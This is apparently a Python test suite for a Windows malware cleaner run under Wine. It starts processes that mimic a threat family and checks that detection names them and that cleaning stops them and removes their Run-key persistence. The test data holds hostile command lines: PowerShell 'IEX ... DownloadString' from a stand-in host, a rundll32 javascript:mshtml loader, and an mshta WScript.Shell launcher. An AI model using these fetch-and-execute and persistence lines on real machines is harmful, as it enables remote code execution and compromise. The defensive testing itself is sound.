"""The threat's running processes, found by their command lines.

Copies of the script-host fixture (tests/tools/family_host.cpp) run as
rundll32.exe, mshta.exe and powershell.exe with the threat's command lines
and as dllhost.exe with its COM class, each writing an infected Run value
back whenever it is missing, every 100 ms, as the threat's script does;
look-alikes (a PowerShell script file, a local page in mshta, a host whose
name only ends like one, a file name with "javascript" in it) run beside
them. Detection names each process the content tests recognise and changes
nothing; one cleaning stops every threat process before it removes the
values, so none is written back; a detection afterwards finds nothing.

A threat process that the test build treats as marked critical to the
system is not stopped: the cleaning fails, and the value it writes back is
named as back after the cleaning.

A 64-bit threat process cannot be judged by the 32-bit cleaner under Wine
(which gives a 32-bit program no way to read a 64-bit process's command
line): it is a place not read, and the run cannot succeed.

Wine builds each fixture's command line from the arguments given to
`wine`: the program's path quoted first, an argument with a space quoted,
every '"' written as '\\"'. The fixture writes down the command line it
was given; the records and the report must carry exactly that."""
import os
import re
import shutil
import tempfile
import sys
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import familylib  # noqa: E402
import reglib  # noqa: E402
import reportlib  # noqa: E402
import winelib  # noqa: E402

RUN = "Software\\Microsoft\\Windows\\CurrentVersion\\Run"
RUN_ONCE = "Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce"


class Place:
    """Where a fixture keeps its value: the hive and view as its plan names
    them, and the key as the snapshots read it."""

    def __init__(self, hive, subkey, view=None):
        self.hive, self.subkey, self.view = hive, subkey, view
        if hive == "HKCU":
            self.native = reglib.user(reglib.DEFAULT_USER_SID, subkey)
        else:
            self.native = reglib.machine(subkey)

    def root(self):
        return (self.native, self.view)


USER_RUN = Place("HKCU", RUN)
USER_RUN_ONCE = Place("HKCU", RUN_ONCE)
MACHINE_RUN_64 = Place("HKLM", RUN, 64)
MACHINE_RUN_32 = Place("HKLM", RUN, 32)


def infected(n):
    return 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";document.write(%d);close();' % n


DOWNLOAD = "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')"
# A download whose command line is longer than the 1,024 characters a
# report entry keeps.
LONG_DOWNLOAD = "IEX (New-Object Net.WebClient).DownloadString('http://x.example/%s.ps1')" % ("b" * 1100)
COMMAND_LINE_LIMIT = 1024


class Case:
    def __init__(self, name, image, args, reason=None, place=None, value=None):
        self.name, self.image, self.args = name, image, args
        self.reason = reason  # how the cleaning stops it; None: a look-alike
        self.place, self.value = place, value  # where it keeps (name, data), or None

    def plan(self):
        if not self.place:
            return {}
        plan = {"hive": self.place.hive, "key": self.place.subkey, "value": self.value[0], "data": self.value[1]}
        if self.place.view:
            plan["view"] = str(self.place.view)
        return plan


# The threat's command lines as arguments to `wine`. The inline script of
# rundll32 and mshta is split at its spaces, so that the command line is
# the threat's text with each '"' escaped; PowerShell's script is one
# argument, which Wine quotes as the threat does.
THREATS = [
    Case("rundll32", "rundll32.exe",
         ['javascript:"\\..\\mshtml,RunHTMLApplication', '";document.write();GetObject("script:http://x.example/a")'],
         "content", USER_RUN, ("FamilyRundll", infected(1))),
    Case("mshta", "mshta.exe",
         ['javascript:close(new', 'ActiveXObject("WScript.Shell").Run("powershell', "-w", "hidden", "-c", 'x"))'],
         "content", MACHINE_RUN_64, ("FamilyMshta", infected(2))),
    Case("powershell", "powershell.exe", ["-nop", "-w", "hidden", "-c", DOWNLOAD],
         "content", MACHINE_RUN_32, ("FamilyPowershell", infected(3))),
    Case("powershell-long", "powershell.exe", ["-nop", "-w", "hidden", "-c", LONG_DOWNLOAD],
         "content", USER_RUN_ONCE, ("FamilyLong", infected(4))),
    Case("dllhost", "dllhost.exe", ["/Processid:{AB8902B4-09CA-4bb6-B78D-A8F59079A8D5}"],
         "host image", USER_RUN, ("FamilyDllhost", infected(5))),
]
LOOKALIKES = [
    Case("powershell-file", "powershell.exe", ["-NoProfile", "-File", "C:\\scripts\\backup.ps1"]),
    Case("mshta-page", "mshta.exe", ["C:\\pages\\help.hta"]),
    Case("mydllhost", "mydllhost.exe", ["/Processid:{AB8902B4-09CA-4bb6-B78D-A8F59079A8D5}"]),
    Case("notepad", "notepad.exe", ["C:\\docs\\javascript_notes.txt"]),
]
# Text of each look-alike's command line that no record may hold.
LOOKALIKE_TEXT = {"powershell-file": "backup.ps1", "mshta-page": "help.hta", "mydllhost": "mydllhost",
                  "notepad": "javascript_notes"}

FOUND = "WARNING: Found a process of the threat: "


def bodies(result):
    return reportlib.log_bodies(result)


def found_record(image, pid):
    """The detection record of a process: the image as the system names it
    (a path or the bare name), and the command line captured."""
    return re.compile(r"%s(?:.*[\\/])?%s, pid %d, command line '(.*)'" % (re.escape(FOUND), re.escape(image), pid))


def mentions_pid(record, pid):
    return re.search(r"\bpid (?:= )?%d\b" % pid, record) is not None


def kept_values(prefix, cases):
    """{value name: (type, data)} of every case's kept value, as the
    registry holds it now (one Wine start)."""
    roots = sorted({c.place.root() for c in cases}, key=repr)
    snaps = dict(zip(roots, reglib.snapshots(prefix, roots)))
    held = {}
    for c in cases:
        values = snaps[c.place.root()].get("", reglib.Key()).values
        if c.value[0] in values:
            held[c.value[0]] = values[c.value[0]]
    return held


class FamilyProcesses(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.prefix = winelib.Prefix.clone("family-processes")

    @classmethod
    def tearDownClass(cls):
        cls.prefix.close()

    def start(self, case, bits=32):
        host = familylib.FamilyHost(self.prefix, self.prefix.drive_c("family", case.name), case.image, case.args,
                                    bits=bits, plan=case.plan())
        self.addCleanup(host.stop)
        return host

    def test_detection_names_the_threat_processes_and_cleaning_stops_them(self):
        threats = [(c, self.start(c)) for c in THREATS]
        lookalikes = [(c, self.start(c)) for c in LOOKALIKES]
        planted = {c.value[0]: (reglib.REG_SZ, reglib.sz(c.value[1])) for c in THREATS}
        content = [(c, h) for c, h in threats if c.reason == "content"]

        # Detection: one record per process the content tests recognise
        # (the hosts known by image name alone are not reported), with the
        # command line the process was given; nothing stopped or changed.
        detection = self.prefix.run_program(["/s"])
        self.assertEqual(detection.code, 10, detection.output)
        records = bodies(detection)
        found = [b for b in records if b.startswith(FOUND)]
        for c, h in content:
            with self.subTest(detection=c.name):
                matches = [m for m in (found_record(c.image, h.pid).fullmatch(b) for b in found) if m]
                self.assertEqual(len(matches), 1, (h.pid, found))
                shown = matches[0].group(1)
                if len(h.command_line) <= COMMAND_LINE_LIMIT:
                    self.assertEqual(shown, h.command_line)
                else:
                    self.assertTrue(len(shown) >= COMMAND_LINE_LIMIT and h.command_line.startswith(shown),
                                    (shown, h.command_line))
        self.assertEqual(len(found), len(content), found)
        report = reportlib.report_of(detection)
        reportlib.check_against_log(self, detection, report)
        shown = sorted(reportlib.text_of(f["data"]) for f in report["findings"] if f["scan"] == "processes")
        self.assertEqual(len(shown), len(content), shown)
        for c, h in content:
            if len(h.command_line) <= COMMAND_LINE_LIMIT:
                self.assertIn(h.command_line, shown)
            else:
                self.assertEqual(len([s for s in shown if s and h.command_line.startswith(s)]), 1, shown)
        self.assertEqual(report["processes_stopped"], [])
        for c, h in threats + lookalikes:
            self.assertIsNone(h.exit_code(), c.name)
        self.assertEqual(kept_values(self.prefix, THREATS), planted)

        # Cleaning: every threat process is stopped before the values go,
        # so that none is written back.
        cleaning = reportlib.run_full_code(self.prefix, ["/r"])
        self.assertEqual(cleaning.code, 3010, cleaning.output)
        records = bodies(cleaning)
        report = reportlib.report_of(cleaning)
        stopped = report["processes_stopped"]
        for c, h in threats:
            with self.subTest(cleaning=c.name):
                self.assertIsNotNone(h.exit_code(wait=30), "%s was not stopped" % c.name)
                pattern = r"INFO: process: %s, pid %d, parent (\d+)" % (re.escape(c.image), h.pid)
                at = [(i, m) for i, m in enumerate(re.fullmatch(pattern, b) for b in records) if m]
                self.assertEqual(len(at), 1, (pattern, records))
                i, m = at[0]
                self.assertEqual(records[i + 1], "INFO: Terminated process pid = %d" % h.pid)
                entries = [p for p in stopped if p["pid"] == h.pid]
                self.assertEqual(len(entries), 1, stopped)
                entry = entries[0]
                self.assertEqual((entry["name"], entry["parent_pid"], entry["terminated"], entry["reason"]),
                                 (c.image, int(m.group(1)), True, c.reason))
                cut = len(h.command_line) > COMMAND_LINE_LIMIT
                self.assertEqual((entry["command_line"], entry.get("command_line_cut", False)),
                                 (h.command_line[:COMMAND_LINE_LIMIT], cut))
        self.assertEqual(len(stopped), len(THREATS), stopped)
        self.assertEqual(kept_values(self.prefix, THREATS), {})

        # A detection afterwards: nothing came back.
        after = self.prefix.run_program(["/s"])
        self.assertEqual(after.code, 2, after.output)
        self.assertFalse([b for b in bodies(after) if b.startswith(FOUND)])

        # The look-alikes ran through all three runs, never named.
        for c, h in lookalikes:
            self.assertIsNone(h.exit_code(), c.name)
            for run in (detection, cleaning, after):
                named = [b for b in bodies(run) if mentions_pid(b, h.pid) or LOOKALIKE_TEXT[c.name] in b]
                self.assertEqual(named, [], c.name)
        self.assertFalse([p for p in stopped if p["pid"] in {h.pid for _, h in lookalikes}])

    def test_a_threat_process_marked_critical_is_not_stopped_and_the_cleaning_fails(self):
        # The test build treats every mshta.exe as marked critical to the
        # system: the cleaning cannot stop it, removes its value, and the
        # process writes it back.
        case = Case("critical", "mshta.exe", THREATS[1].args, "content", USER_RUN, ("FamilyCritical", infected(6)))
        self.addCleanup(self.remove_value, case)
        host = self.start(case)
        cleaning = reportlib.run_full_code(self.prefix, ["/r"], program=winelib.SEAMS_PROGRAM,
                                           env={"DREVANIX_SEAM_CRITICAL_PROCESS_IMAGE": "mshta.exe"})
        self.assertEqual(cleaning.code, 10, cleaning.output)
        self.assertIsNone(host.exit_code(), "a process marked critical was stopped")
        records = bodies(cleaning)
        self.assertIn("ERROR: Process pid = %d (mshta.exe) runs the threat's command line but is marked critical "
                      "to the system: it is not stopped" % host.pid, records)
        self.assertFalse([b for b in records if b == "INFO: Terminated process pid = %d" % host.pid])
        # The user's key is read in both views: the value may be named twice.
        came_back = [b for b in records if b.startswith("ERROR: Came back after the cleaning: ")]
        named = "[%s\\%s]" % (case.place.native, case.value[0])
        self.assertTrue([b for b in came_back if named in b], (named, came_back))

        report = reportlib.report_of(cleaning)
        self.assertEqual(report["result"], "failed")
        self.assertNotEqual(report["came_back"], [])
        self.assertIn(case.value[0], [reportlib.text_of(f["value_name"]) for f in report["came_back"]])
        self.assertFalse([p for p in report["processes_stopped"] if p["pid"] == host.pid and p["terminated"]])
        # The value is in place again: the process wrote it back.
        self.assertEqual(kept_values(self.prefix, [case]),
                         {case.value[0]: (reglib.REG_SZ, reglib.sz(case.value[1]))})

    def test_the_run_never_stops_its_parent(self):
        # A 32-bit cmd.exe starts the cleaning, its own command line running
        # the threat's script once the cleaning is done: the cleaning names
        # it and fails, and cmd.exe lives on to run the rest of its line.
        cwd = tempfile.mkdtemp(prefix="drevanix-parent-")
        self.addCleanup(shutil.rmtree, cwd, ignore_errors=True)
        marker = self.prefix.windows_path(os.path.join(cwd, "after.txt"))
        self.prefix.wine(["C:\\windows\\syswow64\\cmd.exe", "/c", self.prefix.windows_path(winelib.PROGRAM), "/r",
                          "&", "echo", "done>" + marker, "&", "rem", "mshta", "javascript:close(1)"], cwd=cwd)
        result = winelib.Result(None, "", cwd)
        records = bodies(result)
        parent = [b for b in records if b.startswith("ERROR: Process pid = ") and
                  b.endswith("(cmd.exe) runs the threat's command line but is the cleaner's parent or one of its "
                             "ancestors: it is not stopped")]
        self.assertEqual(len(parent), 1, records)
        self.assertFalse([b for b in records if b.startswith("INFO: process: cmd.exe")], records)
        self.assertEqual(reportlib.report_of(result)["result"], "failed")
        self.assertTrue(os.path.exists(os.path.join(cwd, "after.txt")), "cmd.exe did not go on")

    def remove_value(self, case):
        """Leaves the prefix without the value a case kept (its fixture is
        stopped first: cleanups run last in, first out)."""
        try:
            reglib.plant(self.prefix, reglib.Plan().delete_value(case.place.native, case.value[0],
                                                                 view=case.place.view))
        except reglib.PlantError:
            pass


class FamilyProcesses64(unittest.TestCase):
    """Under Wine the 32-bit cleaner cannot read a 64-bit process's command
    line: a 64-bit script host is a place not read, and every run here
    ends with 10."""

    @classmethod
    def setUpClass(cls):
        cls.prefix = winelib.Prefix.clone("family-processes-64")

    @classmethod
    def tearDownClass(cls):
        cls.prefix.close()

    def test_a_64_bit_threat_process_is_a_place_not_read(self):
        # They keep no value: the processes are all the run meets.
        hosts = []
        for case in (THREATS[2], THREATS[0]):  # powershell.exe, rundll32.exe
            host = familylib.FamilyHost(self.prefix, self.prefix.drive_c("family64", case.name), case.image,
                                        case.args, bits=64)
            self.addCleanup(host.stop)
            hosts.append((case, host))

        cleaning = reportlib.run_full_code(self.prefix, ["/r"])
        self.assertEqual(cleaning.code, 10, cleaning.output)
        records = bodies(cleaning)
        report = reportlib.report_of(cleaning)
        places = [p for p in report["places_not_read"] if p["kind"] == "process"]
        for case, host in hosts:
            with self.subTest(case.image):
                self.assertIsNone(host.exit_code(), "%s was stopped" % case.image)
                start = "ERROR: Could not read the command line of process %s, pid %d" % (case.image, host.pid)
                unread = [b for b in records if re.match(re.escape(start) + r"\b", b)]
                self.assertEqual(len(unread), 1, records)
                self.assertEqual(len([p for p in places if case.image in p["place"] and str(host.pid) in p["place"]]),
                                 1, places)
                self.assertFalse([b for b in records if b.startswith("INFO: process: ") and mentions_pid(b, host.pid)])
                self.assertFalse([p for p in report["processes_stopped"] if p["pid"] == host.pid])
        self.assertEqual(len(places), len(hosts), places)
        self.assertEqual(report["result"], "failed")


if __name__ == "__main__":
    unittest.main(verbosity=2)
